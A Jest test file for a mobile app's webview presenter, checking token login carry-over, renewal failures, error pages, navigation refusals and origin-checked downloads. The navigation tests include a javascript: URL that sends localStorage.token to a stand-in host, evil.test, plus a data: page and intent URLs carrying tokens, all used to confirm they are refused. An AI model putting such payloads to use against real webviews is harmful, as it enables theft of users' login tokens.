import { MemoryCookieStore } from '@test/platform/cookie_store';
import { DownloadNamer } from '@/platform/downloads/naming';
import { RecordingDownloader } from '@test/platform/downloads';
import type { StoragePermissionAnswer } from '@/platform/storage_permission';
import { RecordingErrorReporter } from '@test/platform/error_reporter';
import { DOWNLOAD_CHANNEL, dispatchChannelMessage, type WebRequest } from '@/platform/web_view/surface';

import {
  HttpTransportError,
  InternalHttpError,
  TokenRenewalError,
  UnreachableHttpError,
} from '@/database/http_errors';

import { SingleWebviewArguments } from './single_webview_arguments';
import { DOWNLOAD_MESSAGE_MS } from './single_webview_downloads';
import { type LoginAnswer, REFRESH_ERROR_REPORT, REFRESH_RESULT_REPORT } from './single_webview_login';
import {
  LOGIN_WAIT_MS,
  type SingleWebviewDependencies,
  SingleWebviewPresenter,
} from './single_webview_presenter';

const HOST = 'club.test';

function answer(body: string, setCookie?: string): LoginAnswer {
  return { body, header: (name) => (name === 'set-cookie' ? setCookie : undefined) };
}

class FakeController {
  readonly scripts: string[] = [];
  readonly loads: WebRequest[] = [];
  current: string | null = null;
  async runScript(script: string) {
    this.scripts.push(script);
  }
  load(request: WebRequest) {
    this.loads.push(request);
  }
  goBack() {
    return false;
  }
  reload() {}
  currentUrl() {
    return this.current;
  }
}

function setUp(
  url: string,
  options: {
    token?: string | null;
    platform?: SingleWebviewDependencies['platform'];
    login?: () => Promise<LoginAnswer>;
    refresh?: (
      refusedToken?: string | null,
    ) => Promise<{ token?: string | null; refreshToken?: string | null }>;
    permission?: StoragePermissionAnswer;
  } = {},
) {
  const events: string[] = [];
  const cookies = new MemoryCookieStore();
  const reports = new RecordingErrorReporter();
  const downloader = new RecordingDownloader();
  const opened: string[] = [];
  const shared: unknown[] = [];
  const messages: [string, number][] = [];
  const removed: string[] = [];
  const logs: string[] = [];
  let loginCalls = 0;
  const deps: SingleWebviewDependencies = {
    host: () => HOST,
    locale: () => 'en',
    readToken: async () => (options.token === undefined ? 'T0K' : options.token),
    profile: {
      loginWithToken: () => {
        loginCalls += 1;
        return (
          options.login?.() ??
          Promise.resolve(answer('{"authenticated":true}', 'SESSION=s1; path=/; HttpOnly'))
        );
      },
      postRefreshToken: options.refresh ?? (async () => ({ token: 'NEW', refreshToken: 'R2' })),
    },
    storage: {
      saveToken: async (t) => void events.push(`saveToken ${t}`),
      saveRefreshToken: async (t) => void events.push(`saveRefreshToken ${t}`),
      removeToken: async () => void events.push('removeToken'),
      removeRefreshToken: async () => void events.push('removeRefreshToken'),
      removeNetwork: async () => void events.push('removeNetwork'),
    },
    cookies,
    errorReporter: reports,
    urlLauncher: { openUrl: async (u) => (opened.push(u), true) },
    shareSheet: { share: async (c) => (shared.push(c), true) },
    downloader,
    storagePermission: {
      request: async () => options.permission ?? 'granted',
      openSettings: async () => void events.push('openSettings'),
    },
    showMessage: (text, ms) => messages.push([text, ms]),
    downloadSuccessText: () => 'Fichier téléchargé',
    platform: options.platform ?? 'android',
    sharedPageStorage: { removeItem: (key) => void removed.push(key) },
    namer: new DownloadNamer(() => 1000),
    log: (line) => void logs.push(line),
  };
  const presenter = new SingleWebviewPresenter(new SingleWebviewArguments(url, 'Titre'), deps);
  let builds = 0;
  presenter.attach({ close: () => events.push('close') }, () => {
    builds += 1;
  });
  const controller = new FakeController();
  return {
    presenter,
    controller,
    events,
    cookies,
    reports,
    downloader,
    opened,
    shared,
    messages,
    removed,
    logs,
    model: presenter.viewModel,
    get loginCalls() {
      return loginCalls;
    },
    get builds() {
      return builds;
    },
  };
}

const flush = () => new Promise((resolve) => setTimeout(resolve, 0));

async function opened(url: string, options?: Parameters<typeof setUp>[1]) {
  const page = setUp(url, options);
  await flush();
  page.presenter.onCreated(page.controller);
  await flush();
  return page;
}

describe('opening the page', () => {
  it('waits for the token and the language cookie, then asks for the network page with the login headers', async () => {
    const page = setUp('/profile');
    expect(page.presenter.canShowWebView).toBe(false);
    await flush();
    expect(page.presenter.canShowWebView).toBe(true);
    expect(page.presenter.initialRequest).toEqual({
      url: 'https://club.test/profile',
      headers: { Authorization: 'T0K', device_type: 'mobile', 'Accept-Language': 'en' },
    });
    expect(page.cookies.byHost.get(HOST)?.get('KMLang')).toEqual({
      name: 'KMLang',
      value: 'en',
      domain: HOST,
      path: '/',
    });
    expect(page.model.title).toBe('Titre');
  });

  it('shows only its progress for a network page while no token is stored', async () => {
    const page = setUp('/profile', { token: null });
    await flush();
    expect(page.presenter.canShowWebView).toBe(false);
    expect(page.model.isLoading).toBe(true);
  });

  it('opens another site plainly: no headers, no login by token, no token in its storage', async () => {
    const page = await opened('https://meet.example.test/join/1');
    expect(page.presenter.initialRequest).toEqual({ url: 'https://meet.example.test/join/1', headers: {} });
    expect(page.loginCalls).toBe(0);
    page.presenter.onLoadStop('https://meet.example.test/join/1');
    expect(page.controller.scripts).toEqual([]);
    expect(page.cookies.byHost.has('meet.example.test')).toBe(false);
  });

  it('shows the error page for a path when no network is chosen', () => {
    const presenter = new SingleWebviewPresenter(new SingleWebviewArguments('/profile'), {
      ...({} as SingleWebviewDependencies),
      host: () => null,
      locale: () => null,
    });
    presenter.attach({ close: () => {} }, () => {});
    expect(presenter.viewModel.hasError).toBe(true);
    expect(presenter.canShowWebView).toBe(false);
  });
});

describe('login carry-over', () => {
  it('in the browser build, opens the first page only once the site has the session', async () => {
    let release: (value: LoginAnswer) => void = () => {};
    const page = setUp('/profile', {
      platform: 'web',
      login: () => new Promise<LoginAnswer>((resolve) => (release = resolve)),
    });
    await flush();
    expect(page.presenter.canShowWebView).toBe(false);
    release(answer('{"authenticated":true}'));
    await flush();
    expect(page.presenter.canShowWebView).toBe(true);
  });

  it('in the browser build, does not wait for a login that never answers', async () => {
    jest.useFakeTimers();
    try {
      const page = setUp('/profile', { platform: 'web', login: () => new Promise<LoginAnswer>(() => {}) });
      await jest.advanceTimersByTimeAsync(LOGIN_WAIT_MS);
      expect(page.presenter.canShowWebView).toBe(true);
    } finally {
      jest.useRealTimers();
    }
  });

  it('on the phone, opens the first page beside the login, the page carrying the token itself', async () => {
    const page = setUp('/profile', { login: () => new Promise<LoginAnswer>(() => {}) });
    await flush();
    expect(page.presenter.canShowWebView).toBe(true);
    expect(page.loginCalls).toBe(1);
  });

  it('copies the session cookies of an accepted login into the network site', async () => {
    const page = await opened('/profile');
    expect(page.loginCalls).toBe(1);
    expect(page.cookies.byHost.get(HOST)?.get('SESSION')).toEqual({
      name: 'SESSION',
      value: 's1',
      path: '/',
    });
  });

  it('writes the token into the page after each load of a network page, guarded by its origin', async () => {
    const page = await opened('/profile');
    page.presenter.onLoadStop('https://club.test/profile');
    expect(page.controller.scripts).toHaveLength(1);
    expect(page.controller.scripts[0]).toContain('"https://club.test"');
    expect(page.controller.scripts[0]).toContain('"T0K"');
    page.presenter.onLoadStop('https://other.test/');
    expect(page.controller.scripts).toHaveLength(1);
  });

  it('renews and stores the login when the site refuses the token', async () => {
    const page = await opened('/profile', { login: async () => answer('{"authenticated":false}') });
    expect(page.events).toEqual(['saveToken NEW', 'saveRefreshToken R2']);
    expect(page.reports.messages).toEqual([REFRESH_RESULT_REPORT]);
  });

  it('goes on with the renewed login: the refused token names the renewal, the page gets the new token and the site is asked again', async () => {
    const refused: (string | null | undefined)[] = [];
    const answers = [
      answer('{"authenticated":false}'),
      answer('{"authenticated":true}', 'SESSION=s2; path=/'),
    ];
    const page = setUp('/profile', {
      login: async () => answers.shift() ?? answer('{"authenticated":false}'),
      refresh: async (refusedToken?: string | null) => {
        refused.push(refusedToken);
        return { token: 'NEW', refreshToken: 'R2' };
      },
    });
    page.controller.current = 'https://club.test/profile';
    page.presenter.onCreated(page.controller);
    await flush();
    await flush();

    expect(refused).toEqual(['T0K']);
    expect(page.loginCalls).toBe(2);
    expect(page.model.token).toBe('NEW');
    expect(page.controller.scripts.some((script) => script.includes('"NEW"'))).toBe(true);
    expect(page.cookies.byHost.get(HOST)?.get('SESSION')?.value).toBe('s2');
    expect(page.events).toEqual(['saveToken NEW', 'saveRefreshToken R2']);
  });

  it('names the token the site judged as the refused one, not the one read when the page opened', async () => {
    const refused: (string | null | undefined)[] = [];
    const judged: LoginAnswer = {
      ...answer('{"authenticated":false}'),
      // The client sent the login it holds by then: a renewal elsewhere replaced the one read at start.
      request: { headers: new Map([['authorization', 'T-RENEWED-ELSEWHERE']]) },
    };
    await opened('/profile', {
      login: async () => judged,
      refresh: async (refusedToken?: string | null) => {
        refused.push(refusedToken);
        return { token: 'NEW', refreshToken: 'R2' };
      },
    });
    expect(refused[0]).toBe('T-RENEWED-ELSEWHERE');
  });

  it.each<[string, number]>([
    ['refuses', 401],
    ['forbids', 403],
  ])(
    'forgets the stored login, in order, when the platform %s the renewal, and stays open',
    async (_label, code) => {
      const refusal = new UnreachableHttpError(code, 'https://club.test/api/v2/token/refresh');
      const page = await opened('/profile', {
        login: async () => answer('{"authenticated":false}'),
        refresh: async () => Promise.reject(refusal),
      });
      expect(page.events).toEqual(['removeToken', 'removeRefreshToken', 'removeNetwork']);
      expect(page.reports.messages).toEqual([`${REFRESH_ERROR_REPORT}Http ${code} error`]);
    },
  );

  it.each<[string, () => Promise<{ token?: string | null; refreshToken?: string | null }>, string]>([
    [
      'a dropped connection',
      async () => Promise.reject(new HttpTransportError('POST', 'https://club.test/api/v2/token/refresh')),
      `${REFRESH_ERROR_REPORT}HttpTransportError`,
    ],
    [
      'a server error',
      async () => Promise.reject(new InternalHttpError(500, 'Internal Server Error')),
      `${REFRESH_ERROR_REPORT}Http 500 error`,
    ],
    [
      'an unavailable server',
      async () => Promise.reject(new InternalHttpError(503, 'Service Unavailable')),
      `${REFRESH_ERROR_REPORT}Http 503 error`,
    ],
    [
      'a renewal answer that is no JSON',
      async () => Promise.reject(new TokenRenewalError('Token renewal answer is not JSON')),
      `${REFRESH_ERROR_REPORT}TokenRenewalError`,
    ],
    [
      'a renewal answer that breaks off',
      async () => Promise.reject(new SyntaxError('Unexpected end of JSON input "<html>secret"')),
      `${REFRESH_ERROR_REPORT}SyntaxError`,
    ],
    ['a renewal without an access token', async () => ({ refreshToken: 'R' }), REFRESH_RESULT_REPORT],
  ])('keeps the stored login and network after %s', async (_label, refresh, report) => {
    const page = await opened('/profile', { login: async () => answer('{"authenticated":false}'), refresh });
    expect(page.events).toEqual([]);
    expect(page.reports.messages).toEqual([report]);
    expect(page.logs.join('\n')).not.toContain('secret');
  });

  it.each([
    ['a failed login', async () => Promise.reject(new Error('500'))],
    ['an answer that is not JSON', async () => answer('<html>')],
    ['an answer without "authenticated"', async () => answer('{"ok":1}')],
  ])('changes nothing after %s', async (_label, login) => {
    const page = await opened('/profile', { login });
    expect(page.events).toEqual([]);
    expect(page.reports.messages).toEqual([]);
    expect(page.cookies.byHost.get(HOST)?.has('SESSION')).toBeFalsy();
  });
});

describe('loads and errors', () => {
  it('follows load start and stop', async () => {
    const page = await opened('/profile');
    page.presenter.onLoadStart();
    expect(page.model.isLoading).toBe(true);
    page.presenter.onLoadStop('https://club.test/profile');
    expect(page.model.isLoading).toBe(false);
  });

  it.each([
    [102, false],
    [-2, true],
  ])('load error %i: error page %p', async (code, shown) => {
    const page = await opened('/profile');
    page.presenter.onLoadError({ code, description: '', url: 'https://club.test/profile' });
    expect(page.model).toMatchObject({ isLoading: false, hasError: shown });
  });

  it.each([
    [429, false],
    [999, false],
    [404, true],
    [500, true],
  ])('HTTP %i: error page %p', async (statusCode, shown) => {
    const page = await opened('/profile');
    page.presenter.onHttpError({ statusCode, url: 'https://club.test/x' });
    expect(page.model).toMatchObject({ isLoading: false, hasError: shown });
  });

  it('retries by loading the failed address again, with its headers', async () => {
    const page = await opened('/profile');
    page.presenter.onLoadError({ code: -2, description: 'offline', url: 'https://club.test/news/4' });
    page.presenter.onRetry();
    expect(page.model).toMatchObject({ isLoading: true, hasError: false });
    expect(page.controller.loads).toEqual([
      {
        url: 'https://club.test/news/4',
        headers: { Authorization: 'T0K', device_type: 'mobile', 'Accept-Language': 'en' },
      },
    ]);
  });

  it('retries the page address when the failure named none', async () => {
    const page = await opened('https://other.test/a');
    page.presenter.onHttpError({ statusCode: 500, url: null });
    page.presenter.onRetry();
    expect(page.controller.loads).toEqual([{ url: 'https://other.test/a', headers: {} }]);
  });
});

describe('navigation decisions', () => {
  it('hands a mail address to the system and stays', async () => {
    const page = await opened('/profile');
    expect(page.presenter.onNavigationRequest({ url: 'mailto:a@club.test', isTopFrame: true })).toBe(
      'cancel',
    );
    expect(page.opened).toEqual(['mailto:a@club.test']);
    expect(page.controller.loads).toEqual([]);
  });

  it.each([
    ['an intent from the page', 'intent://pay/#Intent;scheme=bank;S.token=SECRET;end', true],
    ['the app’s own scheme', 'kelmora://reset?token=SECRET', true],
    ['a script address', 'javascript:fetch("//evil.test/?"+localStorage.token+"SECRET")', true],
    ['a data page', 'data:text/html,<form>SECRET</form>', true],
    ['a mail address from a frame', 'mailto:SECRET@evil.test', false],
  ])('refuses %s: nothing opened or loaded, the log without the address', async (_name, url, isTopFrame) => {
    const page = await opened('/profile');
    expect(page.presenter.onNavigationRequest({ url, isTopFrame })).toBe('cancel');
    expect([page.opened, page.controller.loads]).toEqual([[], []]);
    expect(page.logs.join('\n')).toContain('navigation refused');
    expect(page.logs.join('\n')).not.toContain('SECRET');
  });

  it.each(['@evil.test/x', '.evil.test/', 'http://evil.test/'])(
    'opens nothing for the address %s from a push message or a menu entry',
    (url) => {
      const page = setUp(url);
      expect(page.model.address).toBeNull();
      expect([page.model.hasError, page.presenter.canShowWebView, page.loginCalls]).toEqual([true, false, 0]);
      expect(page.logs.join('\n')).not.toContain('evil');
    },
  );

  it('on Android, loads a network link again with the headers and nothing else', async () => {
    const page = await opened('/profile');
    expect(page.presenter.onNavigationRequest({ url: 'https://club.test/groups', isTopFrame: true })).toBe(
      'cancel',
    );
    expect(page.presenter.onNavigationRequest({ url: 'https://other.test/', isTopFrame: true })).toBe(
      'allow',
    );
    expect(page.controller.loads.map((r) => r.url)).toEqual(['https://club.test/groups']);
  });

  it('elsewhere, follows network links as the page started them', async () => {
    const page = await opened('/profile', { platform: 'ios' });
    expect(page.presenter.onNavigationRequest({ url: 'https://club.test/groups', isTopFrame: true })).toBe(
      'allow',
    );
    expect(page.controller.loads).toEqual([]);
  });
});

describe('download channel', () => {
  const link = JSON.stringify({ url: 'https://club.test/files/cv.pdf', name: 'cv.pdf' });

  it.each<[string, string | null, string | null, number]>([
    ['a link of the network page', 'https://club.test', link, 1],
    ['the same link posted by another site', 'https://evil.test', link, 0],
    ['a message that is no download', 'https://club.test', '{"url":"javascript:alert(1)"}', 0],
    ['an unknown sender', null, link, 0],
  ])('%s starts %i download(s)', async (_label, origin, data, count) => {
    const page = await opened('/profile');
    dispatchChannelMessage(page.presenter.channels, { channel: DOWNLOAD_CHANNEL, origin, data });
    await flush();
    expect(page.downloader.jobs).toHaveLength(count);
  });
});

describe('downloads', () => {
  it.each([
    ['the answer names it', null, 'Programme 3.pdf', 'file_1000000_Programme 3.pdf'],
    ['the page names it too', 'programme.pdf', 'Programme 3.pdf', 'file_1000000_programme.pdf'],
    ['nothing names it', null, null, 'file_1000000_programme-3.pdf'],
  ])(
    'names the file by the page, then the answer, then the address (%s)',
    async (_label, suggested, siteName, fileName) => {
      const page = await opened('/profile');
      page.downloader.siteName = siteName;
      await page.presenter.onDownload({
        url: 'https://club.test/documents/programme-3.pdf',
        suggestedName: suggested,
      });
      expect(page.downloader.jobs.map((job) => job.fileName)).toEqual([fileName]);
    },
  );

  it('sends the token only to the network and names each file apart', async () => {
    const page = await opened('/profile');
    await page.presenter.onDownload({ url: 'https://club.test/f/report.pdf', suggestedName: ' report.pdf ' });
    await page.presenter.onDownload({ url: 'https://cdn.other.test/report.pdf', suggestedName: null });
    expect(page.downloader.jobs).toEqual([
      {
        url: 'https://club.test/f/report.pdf',
        headers: { 'User-Agent': 'mobileApplicationV2.0', device_type: 'mobile', Authorization: 'T0K' },
        fileName: 'file_1000000_report.pdf',
      },
      {
        url: 'https://cdn.other.test/report.pdf',
        headers: { 'User-Agent': 'mobileApplicationV2.0' },
        fileName: 'file_1000001_report.pdf',
      },
    ]);
  });

  it('announces the file once it is there, not when it starts', async () => {
    const page = await opened('/profile');
    page.downloader.hold = true;
    const running = page.presenter.onDownload({ url: 'https://club.test/f.pdf', suggestedName: null });
    await flush();
    expect(page.downloader.jobs).toHaveLength(1);
    expect(page.model.isLoading).toBe(false);
    expect(page.messages).toEqual([]);
    page.downloader.finish({ ok: true, fileName: 'x' });
    await running;
    expect(page.messages).toEqual([['Fichier téléchargé', DOWNLOAD_MESSAGE_MS]]);
  });

  it.each<[string, (page: ReturnType<typeof setUp>) => void]>([
    ['a failed download', (page) => (page.downloader.outcome = { ok: false, reason: 'status 404' })],
    ['a refused download', (page) => (page.downloader.refuse = true)],
  ])('shows no message after %s', async (_label, arrange) => {
    const page = await opened('/profile');
    arrange(page);
    await page.presenter.onDownload({ url: 'https://club.test/f.pdf', suggestedName: null });
    expect(page.messages).toEqual([]);
  });

  it.each<[StoragePermissionAnswer, number, string[]]>([
    ['granted', 1, []],
    ['denied', 0, []],
    ['permanently_denied', 0, ['openSettings']],
  ])('with the permission %s: %i download(s), then %j', async (permission, count, events) => {
    const page = await opened('/profile', { permission });
    await page.presenter.onDownload({ url: 'https://club.test/f.pdf', suggestedName: null });
    expect(page.downloader.jobs).toHaveLength(count);
    expect(page.events).toEqual(events);
  });

  it('does nothing without a download request', async () => {
    const page = await opened('/profile');
    await page.presenter.onDownload(null);
    expect(page.downloader.jobs).toEqual([]);
  });
});

describe('top bar and closing', () => {
  it('shares the page address with an empty subject and closes on back', async () => {
    const page = await opened('/profile');
    page.presenter.onShare();
    page.presenter.onBack();
    expect(page.shared).toEqual([{ url: 'https://club.test/profile', title: '' }]);
    expect(page.events).toEqual(['close']);
  });

  it('removes only the token it gave the page from a storage it shares with the app', async () => {
    const page = await opened('/profile');
    page.presenter.detach();
    expect(page.removed).toEqual(['token']);
  });

  it('does not rebuild a page that is gone', async () => {
    const page = await opened('/profile');
    page.presenter.detach();
    const before = page.builds;
    page.presenter.onLoadStart();
    expect(page.builds).toBe(before);
  });
});
